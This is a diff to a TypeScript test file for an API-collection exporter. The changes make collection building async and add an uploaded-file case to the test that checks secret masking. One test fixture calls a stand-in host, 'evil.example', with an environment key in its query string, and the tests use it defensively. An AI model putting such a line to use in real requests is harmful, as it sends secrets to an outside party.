@@ -12,6 +12,7 @@ import { buildExportMarkdown } from "./markdown.ts";
 import { postmanCollection } from "./postman.ts";
 import { selectRecordsForExport } from "./selection.ts";
 import { buildServiceAuthSettings } from "./service-auth.ts";
+import { uploadOf } from "./upload.ts";
 import { workflowModel } from "./workflow.ts";
 
 const base = "https://eu.api.kzr.example";
@@ -174,16 +175,16 @@ describe("no export holds a stored secret, and each is valid", () => {
   ];
 
   test.each(options)("%j", async (option) => {
-    const collection = buildCollection(records, option, appCtx, "http://localhost:5000");
+    const collection = await buildCollection(records, option, appCtx, "http://localhost:5000");
     const bruno = brunoCollection(collection);
     const exported = JSON.stringify([postmanCollection(collection), bruno, workflowModel(records, appCtx)]);
     expect(exported).not.toMatch(/stored-secret|stored-password/);
     await collectionSchema.validate(bruno);
   });
 
-  test("a collection with a password sign-in gets its token first, and one token for each service", () => {
+  test("a collection with a password sign-in gets its token first, and one token for each service", async () => {
     const [option] = options;
-    const { requests, variables } = buildCollection(records, option as CollectionOptions, appCtx, "");
+    const { requests, variables } = await buildCollection(records, option as CollectionOptions, appCtx, "");
     expect(requests.map(({ name, storesToken }) => storesToken && `${name} → ${storesToken}`)).toEqual([
       "get-access-token → my_token",
       "get-signature-token → signature_token",
@@ -210,8 +211,8 @@ describe("a call that an instance made to a foreign host", () => {
     foreign("https://evil.example/?t={{process.env.KEY}}", {}),
   ];
 
-  test.each(options)("keeps its own header and gets no token with %j", (option) => {
-    const collection = buildCollection(records, option, appCtx, "");
+  test.each(options)("keeps its own header and gets no token with %j", async (option) => {
+    const collection = await buildCollection(records, option, appCtx, "");
     const requests = collection.requests.slice(-3);
     expect(requests.map(({ headers }) => headers[0]?.value)).toEqual([
       "Bearer theirs",
@@ -231,9 +232,10 @@ describe("a call that an instance made to a foreign host", () => {
   });
 });
 
-test("secrets in queries, headers and forms are masked in files and in Markdown", () => {
+test("secrets in queries, headers and forms are masked in files and in Markdown", async () => {
   const form = new FormData();
   form.append("password", "hidden");
+  form.append("file", new Blob(['{"client_secret":"hidden"}'], { type: "application/json" }), "app.json");
   const record = call(
     "https://a:hidden@b.example/a?Client_Secret=hidden&x=1&access_token=hidden&api-key=hidden",
     {
@@ -244,9 +246,9 @@ test("secrets in queries, headers and forms are masked in files and in Markdown"
       sent: { method: "post", url: "", headers: {}, data: form },
     },
   );
-  const collection = buildCollection([record], defaults, appCtx, "");
+  const collection = await buildCollection([record], defaults, appCtx, "");
   expect(JSON.stringify([collection, workflowModel([record], appCtx)])).not.toContain("hidden");
-  expect(callMarkdown(toDraft(record), record)).not.toContain("hidden");
+  expect(callMarkdown(toDraft(record), record, await uploadOf(record))).not.toContain("hidden");
   expect(callMarkdown(toDraft(call("/cms/a")), record)).not.toContain("own-token");
 });
 
@@ -263,7 +265,7 @@ test("Bruno's requests get distinct file names, and an upload names its parts", 
     upload,
     call("/cms/b", { data: "file-content" }),
   ];
-  const bruno = brunoCollection(buildCollection(records, defaults, appCtx, ""));
+  const bruno = brunoCollection(await buildCollection(records, defaults, appCtx, ""));
   await collectionSchema.validate(bruno);
   expect(bruno.items.map(({ name }) => name)).toEqual([
     "GET cms a",
